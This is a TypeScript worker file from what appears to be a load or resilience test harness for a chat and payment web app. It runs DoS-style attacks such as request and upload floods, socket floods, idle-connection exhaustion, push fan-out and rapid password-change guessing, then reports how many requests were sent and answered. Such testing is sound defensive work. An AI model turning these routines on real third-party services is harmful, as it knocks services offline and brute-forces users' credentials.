/**
 * One attack of the attack table, on a thread of its own, until the main thread says stop; posts how many
 * requests or events it sent and how many were answered 200.
 */
import { spawn } from 'node:child_process';
import path from 'node:path';
import { fileURLToPath } from 'node:url';
import { parentPort, workerData } from 'node:worker_threads';
import { io as ioClient, type Socket } from 'socket.io-client';

type Attack = {
  kind:
    | 'deepPages'
    | 'floodingSockets'
    | 'restLoops'
    | 'uploads'
    | 'languageSweep'
    | 'webPushFanOut'
    | 'passwordChanges'
    | 'idleConnections'
    | 'unknownPages';
  apiBase: string;
  apiUrl: string;
  chatUrl: string;
  chatBase: string;
  headers: Record<string, string>;
  token: string;
  room: number;
  lastPage: number;
  /** The company's token: its messages in the attacker's room push to each of his browsers. */
  adminToken: string;
  idleConnections: number;
};
const attack = workerData as Attack;
let running = true;
const stopped: Array<() => void> = [];
parentPort!.on('message', () => {
  running = false;
  stopped.splice(0).forEach((stop) => stop());
});
let sent = 0;
let answered = 0;
let note: string | undefined;

/**
 * Sends one request at a time and reads each body to its end before the next, so the number of
 * loops is the number of requests in flight.
 */
async function loop(makeRequest: () => Promise<Response>): Promise<void> {
  while (running) {
    sent += 1;
    try {
      const res = await makeRequest();
      await res.arrayBuffer();
      if (res.status === 200) answered += 1;
    } catch {
      // A refused connection counts as sent, not answered.
    }
  }
}

/**
 * `i` numbers the loop, not the request: it stays the same for as long as that loop lives.
 */
const loops = (count: number, makeRequest: (i: number) => Promise<Response>) =>
  Promise.all(Array.from({ length: count }, (_, i) => loop(() => makeRequest(i))));

const page = (n: number, order: string) =>
  `${attack.apiBase}room/message/find_by_room/${attack.room}?page=${n}&order_key=created_at&order_value=${order}`;

switch (attack.kind) {
  case 'deepPages': {
    // Past the end and deep inside the room, in both orders.
    let n = 0;
    await loops(4, () => {
      n += 1;
      const target = n % 2 === 0 ? 1_000_000 : Math.max(1, Math.floor(attack.lastPage / 2) + (n % 7));
      return fetch(page(target, n % 4 < 2 ? 'asc' : 'desc'), { headers: attack.headers });
    });
    break;
  }
  case 'restLoops':
    await loops(64, (i) =>
      fetch(
        i % 2 === 0
          ? `${attack.apiBase}service/all?active=1&order_value=desc&status_payment_id=1`
          : `${attack.apiBase}payment/intent?mode=test`,
        i % 2 === 0
          ? { headers: attack.headers }
          : {
              method: 'POST',
              headers: { ...attack.headers, 'content-type': 'application/x-www-form-urlencoded' },
              body: 'amount=4550&currency=usd',
            },
      ),
    );
    break;
  case 'uploads': {
    const bytes = new Uint8Array(9.5 * 1024 * 1024);
    bytes.set([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]);
    const upload = () => {
      const form = new FormData();
      form.append('type_archive', '1');
      form.append('id_room', String(attack.room));
      form.append('url_archive', new Blob([bytes], { type: 'image/png' }), 'big.png');
      return fetch(`${attack.chatBase}room_message/save`, { method: 'POST', headers: attack.headers, body: form });
    };
    // Twenty at once, then again as each ends, as long as the attack lasts.
    await loops(20, upload);
    break;
  }
  case 'languageSweep':
    await loops(8, () =>
      fetch(`${attack.apiUrl}/`, {
        headers: { 'accept-language': `x-${Math.random().toString(36).slice(2, 10)},en;q=0.${sent % 10}` },
      }),
    );
    break;
  case 'passwordChanges':
    // A signed-in customer guessing his own password (or a stolen token's owner's) as fast as he is answered.
    await loops(8, () =>
      fetch(`${attack.apiBase}users/password/change`, {
        method: 'PATCH',
        headers: { ...attack.headers, 'content-type': 'application/x-www-form-urlencoded' },
        body: `old_password=wrong-${Math.random().toString(36).slice(2)}&new_password=another-one-9`,
      }),
    );
    break;
  case 'unknownPages':
    // Addresses of no screen, in a language the app has, each new.
    await loops(8, () =>
      fetch(`${attack.apiUrl}/page-${Math.random().toString(36).slice(2, 10)}`, {
        headers: { 'accept-language': 'en-US,en;q=0.9' },
      }),
    );
    break;
  case 'webPushFanOut': {
    // The company writes in the room of a customer with thousands of browsers, ten messages a second.
    const socket = ioClient(attack.chatUrl, {
      transports: ['websocket'],
      auth: { token: attack.adminToken },
      forceNew: true,
      reconnection: false,
    });
    await new Promise<void>((resolve) => socket.once('connect', () => resolve()));
    await socket.timeout(5000).emitWithAck('join_room', { id_room: attack.room });
    while (running) {
      sent += 1;
      socket.emit('message', { id_room: attack.room, message: `push ${sent}` }, (reply: { code: number }) => {
        if (reply.code === 200) answered += 1;
      });
      await new Promise((resolve) => setTimeout(resolve, 100));
    }
    await new Promise((resolve) => setTimeout(resolve, 200));
    socket.disconnect();
    break;
  }
  case 'idleConnections': {
    // A process of its own: its open files are not the server's.
    const { hostname, port } = new URL(attack.apiUrl);
    const script = path.join(path.dirname(fileURLToPath(import.meta.url)), 'idle_connections.ts');
    const child = spawn(
      process.execPath,
      ['--import', 'tsx', script, hostname, port, String(attack.idleConnections), '127.0.0.2'],
      { stdio: ['ignore', 'pipe', 'inherit'] },
    );
    let last = '';
    child.stdout.on('data', (chunk: Buffer) => (last = String(chunk).trim().split('\n').at(-1) ?? last));
    await new Promise<void>((resolve) => stopped.push(resolve));
    child.kill('SIGTERM');
    await new Promise((resolve) => child.once('exit', resolve));
    const counts = JSON.parse(last) as { opened: number; closed: number; mostOpen: number };
    sent = counts.opened;
    answered = counts.opened - counts.closed;
    note = `at most ${counts.mostOpen} open at once (counted by the attacker once a second)`;
    break;
  }
  case 'floodingSockets': {
    const sockets: Socket[] = await Promise.all(
      Array.from(
        { length: 50 },
        () =>
          new Promise<Socket>((resolve) => {
            const socket = ioClient(attack.chatUrl, {
              transports: ['websocket'],
              auth: { token: attack.token },
              forceNew: true,
              reconnection: false,
            });
            socket.once('connect', () => resolve(socket));
            socket.once('connect_error', () => resolve(socket));
          }),
      ),
    );
    const big = 'x'.repeat(3900);
    while (running) {
      for (const socket of sockets) {
        for (let i = 0; i < 10; i++, sent++)
          socket.emit(i % 5 === 0 ? 'message' : 'typing', { id_room: attack.room, message: big }, () => {
            answered += 1;
          });
      }
      await new Promise((resolve) => setTimeout(resolve, 5));
    }
    for (const socket of sockets) socket.disconnect();
    break;
  }
}
parentPort!.postMessage({ sent, answered, note });
